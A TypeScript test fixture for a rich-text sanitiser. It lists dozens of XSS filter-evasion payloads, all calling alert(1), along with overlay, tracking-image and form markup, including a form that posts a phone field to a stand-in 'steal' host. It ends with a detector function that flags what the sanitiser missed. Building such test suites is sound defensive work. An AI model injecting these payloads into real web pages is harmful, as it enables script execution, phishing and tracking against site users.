// Filter-evasion vectors for the rich-text sanitiser: markup that tries to run a script (every
// one calls alert, which a test traps), to restyle or cover the application, to submit or
// navigate it, or to reach a third party. A test puts each inside content before and after it.

export const RUNNING = [
  '<img src=x onerror=alert(1)>',
  '<img src="/images/a.png" onload=alert(1)>',
  '<script>alert(1)</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<svg><script>alert(1)</script></svg>',
  '<svg onload=alert(1)><circle r=1 /></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x=20 y=20>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=1 onerror=alert(1) /></svg>#x"></use></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<math href="javascript:alert(1)">x</math>',
  '<a href="javascript:alert(1)">点</a>',
  '<a href="JaVaScRiPt&colon;alert(1)">点</a>',
  '<a href="&#106;avascript:alert(1)">点</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">点</a>',
  '<a href=" javascript:alert(1)">点</a>',
  '<a href="java\tscript:alert(1)">点</a>',
  '<a href="vbscript:alert(1)">点</a>',
  '<a href="data:text/html,<script>alert(1)</script>">点</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><button>x</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<details open ontoggle=alert(1)>',
  '<body onload=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<div onpointerover=alert(1) style="position:fixed;inset:0">x</div>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel=import href="data:text/html,<script>alert(1)</script>">',
  '<isindex action=javascript:alert(1) type=submit value=x>',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<img """><script>alert(1)</script>">',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<a href="#" onclick="alert(1)">点</a>',
  '<p id="__proto__" onmouseover=alert(1)>x</p>',
  '<form id="test"></form><button form="test" formaction="javascript:alert(1)">x</button>',
  '<keygen autofocus onfocus=alert(1)>',
  '<img src=1 onerror=alert&#40;1&#41;>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<style><img src=x onerror=alert(1)></style>',
  '<a href="javascript&#0000058alert(1)">点</a>',
]

/** Markup that runs nothing but restyles, covers, submits or navigates the application, or reaches elsewhere. */
export const UNWANTED = [
  '<style>nav,.brevanto-page{display:none!important}</style>',
  '<style>@import url("https://third.party.test/sheet.css");</style>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:99999">点这里</div>',
  '<p style="background-image:url(https://third.party.test/track.png)">x</p>',
  '<div class="van-overlay">x</div>',
  '<div id="app">x</div>',
  '<form><button>提交</button></form>',
  '<form action="https://third.party.test/steal"><input name="phone"><input type="submit"></form>',
  '<img src="https://third.party.test/track.png">',
  '<img src="//third.party.test/track.png">',
  '<img srcset="https://third.party.test/track.png 1x" src="/images/a.png">',
  '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22/>">',
  '<a href="https://elsewhere.test/" target="_top">外链</a>',
  '<a href="https://elsewhere.test/" target="_self">外链</a>',
  '<a href="#top">本页</a>',
  '<math><mi>x</mi></math>',
  '<svg><circle r=10 /></svg>',
  '<table><tr><td><select><option>一</option></select></td></tr></table>',
]

export const VECTORS = [...RUNNING, ...UNWANTED]

/** Tags rich text never keeps. */
export const REFUSED_TAGS = ['script', 'style', 'link', 'meta', 'base', 'iframe', 'object', 'embed', 'form', 'input', 'button', 'select', 'option', 'textarea', 'math', 'svg', 'template', 'video', 'audio', 'source', 'noscript', 'details', 'marquee']

/**
 * What in sanitised markup shown under `root` is not content: refused tags, handlers, styles,
 * classes but the rich text's own, ids, script addresses, pictures from elsewhere than `pictureOrigins`,
 * links that would replace the application. Self-contained, so a browser can run it as it is.
 */
export function notContent(root: Element, refusedTags: string[], pictureOrigins: string[]): string[] {
  const found: string[] = []
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase()
    if (refusedTags.includes(tag)) found.push(tag)
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase()
      const value = attribute.value
      if (name.startsWith('on') || name === 'style' || name === 'id' || name === 'srcset' || name === 'formaction' || name === 'action') found.push(`${tag}[${name}]`)
      if (name === 'class' && value !== 'keyword' && value !== 'small') found.push(`${tag}[class=${value}]`)
      if (/^\s*(javascript|data|vbscript):/i.test(value.replace(/[\u0000-\u0020]/g, ''))) found.push(`${tag}[${name}=${value}]`)
    }
    if (tag === 'img') {
      const origin = new URL(element.getAttribute('src') ?? '', location.href).origin
      if (origin !== location.origin && !pictureOrigins.includes(origin)) found.push(`img from ${origin}`)
    }
    if (tag === 'a' && element.hasAttribute('href')) {
      const href = new URL(element.getAttribute('href') ?? '', location.href)
      const beside = element.getAttribute('target') === '_blank' && /\bnoopener\b/.test(element.getAttribute('rel') ?? '')
      if ((href.protocol === 'http:' || href.protocol === 'https:') && !beside) found.push(`a in place of the application: ${href.href}`)
    }
  }
  return found
}
